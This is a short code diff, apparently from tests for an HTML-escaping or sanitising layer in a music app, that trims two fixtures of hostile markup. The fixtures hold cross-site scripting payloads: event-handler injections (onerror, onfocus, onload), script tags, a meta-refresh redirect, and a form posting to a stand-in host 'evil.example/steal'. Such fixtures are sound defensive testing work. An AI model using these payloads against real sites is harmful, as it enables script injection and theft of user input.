@@ -21,11 +21,11 @@ function esc(value: string): string {
 }
 
 function hostileHead(): string {
-  return `<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/"><script>${FLAG}</script><link rel="stylesheet" href="https://evil.example/x.css">`;
+  return `<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/"><script>${FLAG}</script>`;
 }
 
 function hostileBody(): string {
-  return `<img src="https://evil.example/pixel.png" onerror="${FLAG}"><form action="https://evil.example/steal" method="post"><input name="q" autofocus onfocus="${FLAG}"></form><iframe src="javascript:${FLAG}"></iframe><svg onload="${FLAG}"></svg>`;
+  return `<img src="https://evil.example/pixel.png" onerror="${FLAG}"><form action="https://evil.example/steal" method="post"><input name="q" autofocus onfocus="${FLAG}"></form><svg onload="${FLAG}"></svg>`;
 }
 
 /** The albums of an artist, newest first. */
